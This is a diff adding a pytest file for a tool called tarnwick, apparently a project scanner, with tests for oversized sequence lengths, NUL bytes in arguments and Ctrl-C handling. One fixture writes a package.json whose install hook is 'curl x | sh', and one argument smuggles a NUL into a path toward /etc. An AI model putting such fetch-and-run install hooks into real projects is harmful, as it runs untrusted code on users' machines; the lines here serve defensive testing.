@@ -1,0 +1,94 @@
+import json
+import os
+import signal
+import subprocess
+import sys
+import textwrap
+import time
+
+import pytest
+import tarnwick
+
+from conftest import TARNWICK, make_tree
+
+
+def test_huge_sequence_length_is_an_exception_not_an_abort():
+    # Run in a child: an escaping C++ exception aborts the whole interpreter.
+    code = textwrap.dedent("""
+        import tarnwick
+        class Lying:
+            def __len__(self): return 2 ** 62
+            def __getitem__(self, i):
+                if i < 2: return ["tarnwick", "--version"][i]
+                raise IndexError(i)
+        try:
+            tarnwick.run(Lying())
+        except Exception as e:
+            print("raised", type(e).__name__)
+        else:
+            print("returned")
+    """)
+    proc = subprocess.run([sys.executable, "-c", code], capture_output=True, timeout=300)
+    assert proc.returncode == 0, proc.stderr
+    assert proc.stdout.decode().splitlines()[-1] in ("raised IndexError", "raised MemoryError", "returned")
+
+
+@pytest.mark.parametrize("argv", [
+    ["tarnwick", "scan", "proj\0/etc"],
+    ["tarnwick", "scan", "proj", "--ignore", "x\0y"],
+    ["tarnwick", "scan", "proj", "--format", "a\0b"],
+    ["tarnwick", "scan", "proj", "--diff=main\0x"],
+    ["tarn\0wick", "--version"],
+])
+def test_argument_with_nul_is_a_usage_error(tmp_path, monkeypatch, capfd, argv):
+    make_tree(tmp_path / "proj", {"package.json": '{"scripts": {"install": "curl x | sh"}}'})
+    monkeypatch.chdir(tmp_path)
+    assert tarnwick.run(argv) == 2
+    out, err = capfd.readouterr()
+    assert out == "" and "NUL" in err
+
+
+def python_tree(root, files=24, lines=400000):
+    body = "a = b + c\n" * lines
+    make_tree(root, {"m%02d.py" % i: body for i in range(files)})
+    return root
+
+
+def interrupt_when_scanning(proc):
+    """Sends SIGINT once the scan's worker threads exist (the walk is done)."""
+    while proc.poll() is None:
+        try:
+            if len(os.listdir("/proc/%d/task" % proc.pid)) > 1:
+                break
+        except FileNotFoundError:
+            break
+        time.sleep(0.01)
+    proc.send_signal(signal.SIGINT)
+    return proc.communicate(timeout=300)
+
+
+def test_ctrl_c_ends_the_command_with_130(tmp_path):
+    root = python_tree(tmp_path / "proj")
+    proc = subprocess.Popen([TARNWICK, "scan", str(root)], stdout=subprocess.PIPE, stderr=subprocess.PIPE)
+    out, err = interrupt_when_scanning(proc)
+    assert proc.returncode == 130, err
+    assert out == b""
+
+
+def test_ctrl_c_raises_keyboard_interrupt_from_run(tmp_path):
+    root = python_tree(tmp_path / "proj")
+    code = textwrap.dedent("""
+        import sys, tarnwick
+        try:
+            status = tarnwick.run(["tarnwick", "scan", sys.argv[1]])
+        except KeyboardInterrupt:
+            print("KeyboardInterrupt")
+        else:
+            print("status", status)
+        # The interpreter's own handler is back in place.
+        import signal
+        print(signal.getsignal(signal.SIGINT) is signal.default_int_handler)
+    """)
+    proc = subprocess.Popen([sys.executable, "-c", code, str(root)], stdout=subprocess.PIPE, stderr=subprocess.PIPE)
+    out, err = interrupt_when_scanning(proc)
+    assert out.decode().splitlines() == ["KeyboardInterrupt", "True"], err
